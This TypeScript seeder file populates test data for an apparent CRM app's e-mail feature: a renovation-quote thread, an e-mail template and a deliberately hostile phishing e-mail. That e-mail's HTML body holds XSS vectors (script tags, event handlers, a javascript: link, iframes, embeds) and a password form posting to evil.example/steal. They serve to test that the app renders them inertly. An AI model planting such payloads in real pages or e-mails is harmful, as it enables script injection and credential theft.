// E-mail threads with HTML bodies for the first account: one with links, a "mailto:" link, a
// reply and files, and one hostile e-mail carrying the usual injection vectors, which the app
// must show as plain content. Also an e-mail template with attachments.
import { Timestamp } from 'firebase-admin/firestore';
import { seedFileUrl } from './conversations';
import type { SeedContext, Seeder } from './types';
import { SeedWriter } from './writer';

/**
 * thread writes contactEmail into email_lower_case as it stands, so the addresses in these plans
 * must already be lower case.
 */
export const EMAIL_THREAD = {
  contactEmail: 'erin.mailer@example.net',
  contactFirst: 'Erin',
  contactLast: 'Mailer',
  subject: 'Quote for the spring renovation',
};

export const HOSTILE_THREAD = {
  contactEmail: 'mallory@phish.example',
  contactFirst: 'Mallory',
  contactLast: 'Phisher',
  subject: 'Urgent: your invoice',
};

/** The hostile body: scripts, handlers, javascript: links, a form, frames and page-covering CSS. */
export const HOSTILE_HTML = [
  '<p>Your invoice <b>#1042</b> is ready.</p>',
  "<script>window.__emailScriptRan = true; alert('script')</script>",
  '<img src="x" onerror="window.__emailScriptRan = true; alert(\'onerror\')">',
  '<body onload="window.__emailScriptRan = true">',
  '<a href="javascript:window.__emailScriptRan = true; alert(\'link\')">View invoice</a> ',
  '<a href="https://pay.example.com/invoice/1042" onclick="window.__emailScriptRan = true">Pay online</a>',
  '<form action="https://evil.example/steal" method="post"><input name="password" placeholder="Password">',
  '<button type="submit">Log in</button></form>',
  '<iframe src="https://evil.example/frame" onload="window.__emailScriptRan = true"></iframe>',
  '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/y.swf">',
  '<svg onload="window.__emailScriptRan = true"><circle r="4"></circle></svg>',
  '<style>body { display: none } * { background: url(https://evil.example/track.png) }</style>',
  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:#d00">Account locked</div>',
  '<p>Regards, Billing</p>',
  '</body>',
].join('\n');

/**
 * m counts minutes back from the base: 60 is an hour earlier.
 */
function minutesBefore(base: Date, m: number): Timestamp {
  return Timestamp.fromMillis(base.getTime() - m * 60000);
}

/**
 * Works on ids.accounts[0] alone, so it must run after the accounts are seeded. It queues two
 * threads and a template, then flushes. The new contacts and conversations aren't added to
 * ids.contacts or ids.conversations; their ids are in ids.extra.emails.
 */
export const emailsSeeder: Seeder = {
  name: 'emails',
  async run(ctx: SeedContext) {
    const { ids, rng, baseDate } = ctx;
    const accountId = ids.accounts[0];
    // Without accounts nothing is written and ids.extra.emails stays unset.
    if (!accountId) return;
    const w = new SeedWriter(ctx.db);
    const file = (name: string) => seedFileUrl(ctx.filesBaseUrl, ctx.storageBucket, accountId, name);
    const sender = ids.users.find((u) => u.accountIds.includes(accountId));
    const made: Record<string, unknown> = {};

    // Queues one contact, one email_messages document per e-mail, a single message listing all
    // their ids, and the conversation. emails must not be empty and must run from oldest to
    // newest, because the snippet and the last dates come from its final entry.
    const thread = (
      plan: { contactEmail: string; contactFirst: string; contactLast: string; subject: string },
      minutesAgo: number,
      emails: { direction: 'inbound' | 'outbound'; body: string; files?: string[]; at: number }[],
      key: string,
    ) => {
      const contactId = rng.id();
      const conversationId = rng.id();
      const messageId = rng.id();
      // One day before minutesAgo; it has to be earlier than the first e-mail. For the quote
      // thread that is 1442 minutes before the base, against 180 for its first e-mail.
      const added = minutesBefore(baseDate, minutesAgo + 60 * 24);
      w.set('contacts', contactId, {
        first_name: plan.contactFirst,
        first_name_lower_case: plan.contactFirst.toLowerCase(),
        last_name: plan.contactLast,
        last_name_lower_case: plan.contactLast.toLowerCase(),
        email: plan.contactEmail,
        email_lower_case: plan.contactEmail,
        location_id: accountId,
        type: 'lead',
        deleted: false,
        tags: [],
        date_added: added,
        date_updated: added,
      });
      const emailIds: string[] = [];
      // Moves forward with each e-mail and ends as the date of the newest, which dates the message
      // and the conversation.
      let last = added;
      for (const e of emails) {
        const id = rng.id();
        emailIds.push(id);
        last = minutesBefore(baseDate, e.at);
        w.set('email_messages', id, {
          body: e.body,
          files: e.files ?? [],
          direction: e.direction,
          ...(e.direction === 'outbound' && sender ? { user_id: sender.id } : {}),
          contact_id: contactId,
          location_id: accountId,
          conversation_id: conversationId,
          subject: plan.subject,
          date_added: last,
        });
      }
      // Tags become spaces rather than nothing, so words from neighbouring blocks don't run
      // together. Runs of space then shrink to one, and the cut to 100 characters comes last, to
      // count text and not markup. Only the tags go: entities and the text inside a script element
      // stay in the snippet as plain characters.
      const snippet = emails[emails.length - 1].body
        .replace(/<[^>]*>/g, ' ')
        .replace(/\s+/g, ' ')
        .trim()
        .slice(0, 100);
      // Has the shape the conversations seeder gives its e-mail messages, but with the full list
      // of ids on one message. The direction follows the first e-mail, the dates the last.
      w.set('messages', messageId, {
        contact_id: contactId,
        location_id: accountId,
        conversation_id: conversationId,
        direction: emails[0].direction,
        type: 3,
        status: 'delivered',
        content_type: 'text/html',
        body: snippet,
        attachments: [],
        meta: { email: { subject: plan.subject, snippet, message_ids: emailIds } },
        date_added: last,
        date_updated: last,
        deleted: false,
      });
      // With unread_count 0 the users' badges, worked out earlier by the conversations seeder,
      // still match; a higher value here would not be counted in them.
      w.set('conversations', conversationId, {
        contact_id: contactId,
        location_id: accountId,
        type: 2,
        inbox: true,
        unread_count: 0,
        last_message_body: snippet,
        last_message_type: 3,
        last_message_date: last,
        date_added: added,
        date_updated: last,
        deleted: false,
      });
      made[key] = { contactId, conversationId, messageId, emailIds };
    };

    // The at values are minutes before the base, so they must fall: 180, 120, 2. The 2 passed as
    // minutesAgo only dates the contact and the start of the conversation.
    thread(
      EMAIL_THREAD,
      2,
      [
        {
          direction: 'inbound',
          at: 60 * 3,
          body:
            '<div><p>Hello,</p><p>Could you send me a quote for the <b>spring renovation</b>? ' +
            'The plans are on <a href="https://plans.example.com/erin">my page</a>.</p>' +
            '<p>My partner is in copy: <a href="mailto:sam.partner@example.net?subject=Renovation%20quote">Sam</a>.</p>' +
            '<ul><li>Kitchen</li><li>Two bathrooms</li></ul><p>Thanks,<br>Erin</p></div>',
        },
        {
          direction: 'outbound',
          at: 60 * 2,
          files: [file('brochure.pdf'), file('photo.png')],
          body: '<p>Hi Erin,</p><p>Our brochure and a photo of a recent kitchen are attached.</p><p>Kind regards</p>',
        },
        {
          direction: 'inbound',
          at: 2,
          body: '<p>Thank you! The <i>brochure</i> looks great &amp; so does the kitchen.</p>',
        },
      ],
      'thread',
    );
    // At 3 minutes back, this conversation is one minute older than the quote thread by
    // last_message_date.
    thread(HOSTILE_THREAD, 3, [{ direction: 'inbound', at: 3, body: HOSTILE_HTML }], 'hostile');

    w.set('templates', rng.id(), {
      location_id: accountId,
      name: 'Quote e-mail',
      type: 'email',
      deleted: false,
      date_added: minutesBefore(baseDate, 60 * 24 * 30),
      template: {
        subject: 'Your quote',
        html: '<p>Hello,</p><p>Please find <b>your quote</b> attached. <a href="https://shop.example.com/quote">Read it online</a>.</p>',
        attachments: [file('brochure.pdf')],
      },
    });

    ids.extra.emails = made;
    await w.flush();
  },
};
